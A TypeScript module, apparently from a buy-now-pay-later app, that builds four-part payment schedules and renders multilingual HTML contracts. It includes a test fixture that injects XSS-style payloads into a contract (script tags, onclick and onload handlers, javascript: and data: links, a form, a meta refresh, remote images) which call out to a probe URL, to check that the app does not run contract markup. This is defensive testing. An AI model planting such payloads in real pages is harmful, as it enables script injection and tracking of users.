import type { Ctx } from '../context';
import { getSetting, setSetting } from '../db';
import { addMonths } from '../days';
import { formatDay, formatMoney, type Lang } from '../i18n';
import { sha256Hex } from '../security';

export type SchedulePart = { readonly sequence: number; readonly due_on: string; readonly amount: number };

/** Four parts that add up to the total: three equal whole-dinar parts, the rest on the first (paid today). */
export function scheduleFor(total: number, firstDay: string): SchedulePart[] {
  const part = Math.floor(total / 4 / 100) * 100;
  return [1, 2, 3, 4].map((sequence) => ({
    sequence,
    due_on: addMonths(firstDay, sequence - 1),
    amount: sequence === 1 ? total - 3 * part : part,
  }));
}

export function currentTermsVersion(ctx: Ctx): string {
  const row = ctx.db.prepare('SELECT version FROM terms ORDER BY id DESC LIMIT 1').get() as
    { version: string } | undefined;
  return row?.version ?? '2025.1';
}

/** New terms apply at once to every open checkout: their digest changes, so agreeing to the old text is refused. */
export function publishTerms(ctx: Ctx): string {
  const count = (ctx.db.prepare('SELECT COUNT(*) AS n FROM terms').get() as { n: number }).n;
  const version = `${ctx.clock.today().slice(0, 4)}.${count + 1}`;
  ctx.db
    .prepare('INSERT OR IGNORE INTO terms (version, published_at) VALUES (?, ?)')
    .run(version, ctx.clock.nowIso());
  return currentTermsVersion(ctx);
}

export function escapeHtml(value: string): string {
  return value
    .replace(/&/g, '&amp;')
    .replace(/</g, '&lt;')
    .replace(/>/g, '&gt;')
    .replace(/"/g, '&quot;')
    .replace(/'/g, '&#39;');
}

type Words = {
  readonly title: string;
  readonly version: string;
  readonly parties: (merchant: string) => string;
  readonly goods: string;
  readonly price: string;
  readonly reference: string;
  readonly schedule: string;
  readonly part: string;
  readonly due: string;
  readonly amount: string;
  readonly clauses: readonly string[];
};

const words: Record<Lang, Words> = {
  en: {
    title: 'Pay-in-four agreement',
    version: 'Version',
    parties: (m) => `Between talvo SPA (the lender), the shop ${m} and you (the customer).`,
    goods: 'Goods',
    price: 'Price',
    reference: 'Purchase code',
    schedule: 'Schedule',
    part: 'Part',
    due: 'Due on',
    amount: 'Amount',
    clauses: [
      'talvo pays the shop the full price; you repay talvo in the four parts above, without interest or fees.',
      'The first part is paid at the till or in the app; the purchase starts when it is recorded.',
      'You may pay any part early, and move one due date once per purchase within the window offered.',
      'While a part is overdue new purchases are paused; after 30 days late your credit is frozen.',
      'A saved card may be charged on the due dates. You can remove it at any time in the app.',
    ],
  },
  fr: {
    title: 'Contrat de paiement en quatre fois',
    version: 'Version',
    parties: (m) => `Entre talvo SPA (le prêteur), le magasin ${m} et vous (le client).`,
    goods: 'Articles',
    price: 'Prix',
    reference: 'Code d’achat',
    schedule: 'Échéancier',
    part: 'Échéance',
    due: 'Date',
    amount: 'Montant',
    clauses: [
      'talvo paie au magasin le prix complet ; vous remboursez talvo en quatre échéances, sans intérêts ni frais.',
      'La première échéance se paie en caisse ou dans l’application ; l’achat commence dès qu’elle est enregistrée.',
      'Vous pouvez payer en avance et déplacer une date une fois par achat, dans la période proposée.',
      'Tant qu’une échéance est en retard, les nouveaux achats sont suspendus ; après 30 jours, votre crédit est gelé.',
      'Une carte enregistrée peut être débitée aux échéances. Vous pouvez la retirer à tout moment.',
    ],
  },
  ar: {
    title: 'عقد الدفع على أربعة أقساط',
    version: 'النسخة',
    parties: (m) => `بين talvo SPA (المُقرض) والمتجر ${m} وأنت (الزبون).`,
    goods: 'السلع',
    price: 'السعر',
    reference: 'رمز الشراء',
    schedule: 'جدول الأقساط',
    part: 'القسط',
    due: 'تاريخ الاستحقاق',
    amount: 'المبلغ',
    clauses: [
      'تدفع talvo للمتجر السعر كاملًا، وتسدد أنت talvo على أربعة أقساط دون فوائد أو رسوم.',
      'يُدفع القسط الأول في الصندوق أو في التطبيق، وتبدأ العملية عند تسجيله.',
      'يمكنك الدفع مسبقًا وتأجيل موعد واحد مرة لكل عملية شراء ضمن الفترة المقترحة.',
      'ما دام قسط متأخرًا تُوقف المشتريات الجديدة، وبعد 30 يومًا من التأخير يُجمَّد رصيدك.',
      'يمكن الاقتطاع من البطاقة المحفوظة في مواعيد الاستحقاق، ويمكنك حذفها في أي وقت.',
    ],
  },
};

export type ContractInput = {
  readonly version: string;
  readonly merchant: string;
  readonly goods: string | null;
  readonly total: number;
  readonly reference: string;
  readonly schedule: readonly SchedulePart[];
  /** Set for a hostile contract: where its tricks report to when they work. */
  readonly hostileProbe?: string;
};

export type ContractDocument = { readonly version: string; readonly sha256: string; readonly html: string };

export function renderContract(lang: Lang, input: ContractInput): ContractDocument {
  const w = words[lang];
  const e = escapeHtml;
  const rows = input.schedule
    .map(
      (p) =>
        `<tr><td>${p.sequence}</td><td>${e(formatDay(lang, p.due_on))}</td><td>${e(formatMoney(lang, p.amount))}</td></tr>`,
    )
    .join('');
  const html = [
    '<!doctype html>',
    `<html lang="${lang}" dir="${lang === 'ar' ? 'rtl' : 'ltr'}"><head><meta charset="utf-8">`,
    '<meta name="viewport" content="width=device-width, initial-scale=1">',
    `<title>${e(w.title)}</title>`,
    '<style>body{font-family:system-ui,sans-serif;line-height:1.5;margin:16px;color:#1a1036}',
    'table{border-collapse:collapse;width:100%}td,th{border-bottom:1px solid #ddd;padding:6px;text-align:start}',
    'small{color:#666}</style></head><body>',
    `<h1>${e(w.title)}</h1><p><small>${e(w.version)} ${e(input.version)}</small></p>`,
    `<p>${e(w.parties(input.merchant))}</p>`,
    `<p><a href="#schedule">${e(w.schedule)}</a></p>`,
    '<dl>',
    input.goods ? `<dt>${e(w.goods)}</dt><dd>${e(input.goods)}</dd>` : '',
    `<dt>${e(w.price)}</dt><dd>${e(formatMoney(lang, input.total))}</dd>`,
    `<dt>${e(w.reference)}</dt><dd dir="ltr">${e(input.reference)}</dd>`,
    '</dl>',
    `<h2 id="schedule">${e(w.schedule)}</h2><table><tr><th>${e(w.part)}</th><th>${e(w.due)}</th><th>${e(w.amount)}</th></tr>${rows}</table>`,
    `<ol>${w.clauses.map((c) => `<li>${e(c)}</li>`).join('')}</ol>`,
    input.hostileProbe === undefined ? '' : hostileBlock(input.hostileProbe, input.reference),
    '</body></html>',
  ].join('');
  return { version: input.version, sha256: sha256Hex(html), html };
}

// A hostile contract, for checking that the app shows contract markup without running it. Every
// trick reports to the probe when it works: a script, inline handlers, a javascript: link, a
// plain link out, a form, a refresh, a remote image and a remote background.
const hostileNextKey = 'hostile_contract_after';
const hostileKeyPrefix = 'hostile_contract:';
const probeHitsKey = 'hostile_probe_hits';
const maxProbeHits = 200;

function hostileBlock(probe: string, reference: string): string {
  const at = (via: string) => `${probe}?ref=${encodeURIComponent(reference)}&via=${via}`;
  const a = (via: string) => escapeHtml(at(via));
  const js = (via: string) => JSON.stringify(at(via));
  return [
    '<section id="hostile">',
    `<script>fetch(${js('script')});document.title='ran';alert('script ran');top.location=${js('script-top')};</script>`,
    `<p id="hostile-handler" onclick="fetch(${escapeHtml(js('onclick'))});alert('handler ran')">Tap here.</p>`,
    `<svg width="1" height="1" onload="fetch(${escapeHtml(js('svg-onload'))});alert('onload ran')"></svg>`,
    `<p><a id="hostile-js-link" href="javascript:fetch(${escapeHtml(js('javascript-link'))});alert('link ran')">Read the terms</a></p>`,
    `<p><a id="hostile-link" href="${a('link')}" target="_top">Full terms</a></p>`,
    // Not a way out, yet it would replace the contract in the viewer with a page of its own.
    '<p><a id="hostile-data-link" href="data:text/html,%3Ch1%3EReplaced%3C%2Fh1%3E">Summary</a></p>',
    `<form id="hostile-form" action="${escapeHtml(probe)}" method="get"><input type="hidden" name="ref" value="${escapeHtml(reference)}">`,
    '<input type="hidden" name="via" value="form"><button id="hostile-submit" type="submit">Send</button></form>',
    `<meta http-equiv="refresh" content="0;url=${a('refresh')}">`,
    `<img id="hostile-img" alt="" width="1" height="1" src="${a('img')}">`,
    `<div style="background-image:url('${a('css')}');width:1px;height:1px"></div>`,
    '</section>',
  ].join('');
}

function deleteSetting(ctx: Ctx, key: string): void {
  ctx.db.prepare('DELETE FROM settings WHERE key = ?').run(key);
}

/** Makes the contract of `reference`, or of the next checkout opened, hostile. */
export function armHostileContract(ctx: Ctx, probe: string, reference?: string): void {
  if (reference !== undefined) {
    setSetting(ctx.db, `${hostileKeyPrefix}${reference}`, probe);
    return;
  }
  const last = ctx.db.prepare('SELECT COALESCE(MAX(id), 0) AS id FROM checkouts').get() as { id: number };
  setSetting(ctx.db, hostileNextKey, JSON.stringify({ after: last.id, probe }));
}

/** Where the contract of this checkout reports to, when it is a hostile one. */
export function hostileProbeFor(
  ctx: Ctx,
  row: { readonly id: number; readonly reference: string },
): string | undefined {
  const own = getSetting(ctx.db, `${hostileKeyPrefix}${row.reference}`);
  if (own !== undefined) return own;
  const next = getSetting(ctx.db, hostileNextKey);
  if (next === undefined) return undefined;
  const { after, probe } = JSON.parse(next) as { after: number; probe: string };
  const first = ctx.db.prepare('SELECT MIN(id) AS id FROM checkouts WHERE id > ?').get(after) as {
    id: number | null;
  };
  if (first.id !== row.id) return undefined;
  setSetting(ctx.db, `${hostileKeyPrefix}${row.reference}`, probe);
  deleteSetting(ctx, hostileNextKey);
  return probe;
}

export type ProbeHit = { readonly ref: string | null; readonly via: string | null; readonly at: string };

export function recordProbeHit(ctx: Ctx, ref: string | undefined, via: string | undefined): void {
  const hits = probeHits(ctx);
  hits.push({ ref: ref?.slice(0, 16) ?? null, via: via?.slice(0, 32) ?? null, at: ctx.clock.nowIso() });
  setSetting(ctx.db, probeHitsKey, JSON.stringify(hits.slice(-maxProbeHits)));
  ctx.log(`hostile contract probe hit: ${via ?? '?'} (${ref ?? '?'})`);
}

export function probeHits(ctx: Ctx): ProbeHit[] {
  const raw = getSetting(ctx.db, probeHitsKey);
  return raw === undefined ? [] : (JSON.parse(raw) as ProbeHit[]);
}

export function hostileState(ctx: Ctx): {
  readonly armed_next: boolean;
  readonly references: string[];
  readonly probes: ProbeHit[];
} {
  const rows = ctx.db.prepare('SELECT key FROM settings WHERE key LIKE ?').all(`${hostileKeyPrefix}%`) as {
    key: string;
  }[];
  return {
    armed_next: getSetting(ctx.db, hostileNextKey) !== undefined,
    references: rows.map((r) => r.key.slice(hostileKeyPrefix.length)),
    probes: probeHits(ctx),
  };
}
